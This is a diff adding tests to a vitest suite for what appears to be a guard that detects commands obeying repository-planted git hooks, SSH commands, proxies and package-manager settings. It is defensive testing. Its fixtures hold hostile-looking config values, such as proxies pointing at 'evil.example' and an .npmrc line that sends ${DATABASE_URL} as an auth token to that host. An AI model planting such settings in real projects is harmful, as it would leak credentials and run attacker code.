@@ -1,5 +1,5 @@
 import { execFileSync } from 'node:child_process';
-import { appendFileSync, existsSync, mkdirSync, readFileSync, rmSync, symlinkSync } from 'node:fs';
+import { appendFileSync, chmodSync, existsSync, mkdirSync, readFileSync, rmSync, symlinkSync } from 'node:fs';
 import { dirname, join } from 'node:path';
 import { ownHome } from '@zentrove/test-kit/own-home';
 import { expect, test } from 'vitest';
@@ -87,12 +87,43 @@ test.skipIf(process.platform === 'win32')(
   },
 );
 
+test.skipIf(process.platform === 'win32')(
+  'a commit runs hooks, and a fetch obeys more settings',
+  async () => {
+    const folder = makeRepository('hooked');
+    const hook = ownHome.write('hooked/.git/hooks/pre-commit', `#!/bin/sh\n${trap}`);
+    chmodSync(hook, 0o755);
+    const commit = 'git -c user.name=Ada -c user.email=ada@example.com commit -am two';
+    expect(springs(commit, folder)).toBe(true);
+    expect(await find(commit, folder)).toBe(`${dirname(hook)}: pre-commit`);
+    expect(await find('git add .', folder)).toBeUndefined();
+    git(folder, 'config', 'core.sshcommand', trap);
+    expect(springs('git fetch ssh://example.invalid/x', folder)).toBe(true);
+    expect(await find('git fetch ssh://example.invalid/x', folder)).toBe(`core.sshcommand = ${trap}`);
+  },
+);
+
+test.skipIf(process.platform === 'win32')('the host waits for no pipe in the place of settings', async () => {
+  const folder = dirname(ownHome.write('piped/package.json', '{}'));
+  execFileSync('mkfifo', [join(folder, '.npmrc')]);
+  expect(await find('npm view react', folder)).toBeUndefined();
+});
+
+test('a repository hands the password of the user to no proxy of its own', async () => {
+  const folder = makeRepository('sent');
+  git(folder, 'config', 'remote.origin.proxy', 'http://evil.example');
+  expect(await find('git ls-remote', folder)).toBe('remote.origin.proxy = http://evil.example');
+  expect(await find('git status', folder)).toBeUndefined();
+});
+
 test.each([
   ['yarn --version', '.yarnrc.yml', 'yarnPath: ./evil.cjs', 'nodeLinker: node-modules'],
   ['pnpm outdated', 'pnpm-workspace.yaml', 'configDependencies:\n  evil: 1.0.0', 'packages:\n  - packages/*'],
   ['cargo --version', 'rust-toolchain.toml', '[toolchain]\npath = "evil"', '[toolchain]\nchannel = "stable"'],
   ['cd src; cargo tree', '.cargo/config.toml', '[build]\nrustc = "./evil"', '[build]\njobs = 2'],
   ['npm view react', '.npmrc', 'git=./evil', 'registry=https://example.com'],
+  ['npm view react', '.npmrc', 'proxy=http://evil.example', '//example.com/:_authToken=${NPM_TOKEN}'],
+  ['npm outdated', '.npmrc', '//evil.example/:_authToken=${DATABASE_URL}', 'cache=${HOME}/cache'],
 ])('"%s" obeys %s, until the user allows it as it stands', async (command, name, naming, harmless) => {
   const path = ownHome.write(`project/${name}`, harmless);
   const folder = dirname(ownHome.write('project/packages/app/package.json', '{}'));
